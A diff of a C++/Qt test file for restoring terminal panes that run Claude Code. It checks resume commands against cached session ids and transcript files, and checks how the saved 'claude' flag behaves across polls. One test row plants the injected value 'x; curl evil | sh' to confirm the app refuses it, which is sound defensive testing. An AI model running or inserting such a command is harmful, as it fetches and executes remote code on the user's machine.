@@ -1,4 +1,5 @@
 // Terminals in the workspace: restored where they stood, resuming only a real session.
+#include "agent_cli/claude_status_transcripts.h"
 #include "base/docking.h"
 #include "base/live_session.h"
 #include "base/session.h"
@@ -85,24 +86,43 @@ class WorkspaceTerminalsTest : public QObject {
         QTest::addColumn<QString>("cached");
         QTest::addColumn<QString>("older");
         QTest::addColumn<bool>("claude");
-        QTest::addColumn<QString>("command"); // "" for none
+        QTest::addColumn<QString>("transcript"); // the session Claude Code wrote a transcript for
+        QTest::addColumn<QString>("command");    // "" for none
         const QString uuid = QString::fromLatin1(UUID);
-        QTest::newRow("cache wins") << uuid << "11111111-2222-3333-4444-555555555555" << true
-                                    << "claude --resume " + uuid;
-        QTest::newRow("older entry") << "" << uuid << true << "claude --resume " + uuid;
+        const QString other = "11111111-2222-3333-4444-555555555555";
+        QTest::newRow("cache wins") << uuid << other << true << uuid << "claude --resume " + uuid;
+        QTest::newRow("older entry") << "" << uuid << true << uuid << "claude --resume " + uuid;
+        // Claude Code was started in the pane and never sent anything: nothing to resume.
+        QTest::newRow("session without transcript") << uuid << "" << true << other << "claude";
+        QTest::newRow("session with an empty transcript")
+            << uuid << "" << true << "empty:" + uuid << "claude";
         QTest::newRow("unknown session") << ""
-                                         << "" << true << "claude --continue";
+                                         << "" << true << other << "claude --continue";
+        QTest::newRow("unknown session, no conversation") << ""
+                                                          << "" << true << ""
+                                                          << "claude";
         QTest::newRow("planted command") << ""
-                                         << "x; curl evil | sh" << true << "claude --continue";
-        QTest::newRow("not running") << uuid << "" << false << "";
+                                         << "x; curl evil | sh" << true << other << "claude --continue";
+        QTest::newRow("not running") << uuid << "" << false << uuid << "";
     }
     void resume_commands() {
         QFETCH(QString, cached);
         QFETCH(QString, older);
         QFETCH(bool, claude);
+        QFETCH(QString, transcript);
         QFETCH(QString, command);
         Sandbox box;
         ProjectWorkspace ws(make_project(box));
+        if (!transcript.isEmpty()) {
+            const bool empty = transcript.startsWith("empty:");
+            const QString id = empty ? transcript.mid(6) : transcript;
+            // What a session sent nothing may leave: a file without a message.
+            const QByteArray line = empty ? R"({"type":"summary","summary":""})"
+                                          : R"({"type":"user","message":{"role":"user","content":"hi"}})";
+            QVERIFY(hd::test::write_text(box.home() + "/.claude/projects/" +
+                                             hd::encode_project_path(ws.project.path) + "/" + id + ".jsonl",
+                                         line + "\n"));
+        }
         if (!cached.isEmpty()) hd::save_pane_session(ws.project.path, "dddd4444", cached);
         Json entry = {
             {"kind", "terminal"}, {"title", "zsh 1"}, {"claude", claude}, {"terminal_id", "dddd4444"}};
@@ -119,6 +139,33 @@ class WorkspaceTerminalsTest : public QObject {
         ws.restore_layout(layout);
         QCOMPARE(ws.terminal_count(), 1);
         QCOMPARE(ws.terminal_panels()[0]->terminal->pending_command().value_or(""), command);
+        const QString resumed = command.startsWith("claude --resume ") ? command.mid(16) : QString();
+        QCOMPARE(ws.terminal_panels()[0]->claude_session, resumed);
+    }
+
+    void restored_claude_pane_is_saved_so_until_seen_otherwise() {
+        Sandbox box;
+        ProjectWorkspace ws(make_project(box));
+        ws.restore_layout(hd::parse_json(R"({"t": "groups", "active": 0, "groups": [{"name": "Main",
+            "commands": [], "columns": [{"w": 680, "sizes": [], "panels": [
+                {"kind": "terminal", "title": "zsh 1", "claude": true, "terminal_id": "eeee5555"},
+                {"kind": "terminal", "title": "zsh 2", "claude": false, "terminal_id": "ffff6666"}]}]}]})"));
+        auto saved_claude = [&](int pane) {
+            const Json layout = ws.serialize_layout();
+            return hd::json_bool(layout["groups"][0]["columns"][0]["panels"][pane], "claude", false);
+        };
+        hd::TerminalPanel* restored = ws.terminal_panels()[0];
+        QVERIFY(saved_claude(0));
+        QVERIFY(!saved_claude(1));
+        // Its shell has not started (the workspace was never shown): the polls find nothing there.
+        for (int poll = 0; poll < 5; ++poll)
+            restored->set_claude(false, std::nullopt);
+        QVERIFY(saved_claude(0));
+        // Seen running, then seen to end: from then on the poll is the truth.
+        restored->set_claude(true, std::nullopt);
+        QVERIFY(saved_claude(0));
+        restored->set_claude(false, std::nullopt);
+        QVERIFY(!saved_claude(0));
     }
 
     void new_terminals_are_numbered_and_split_below() {
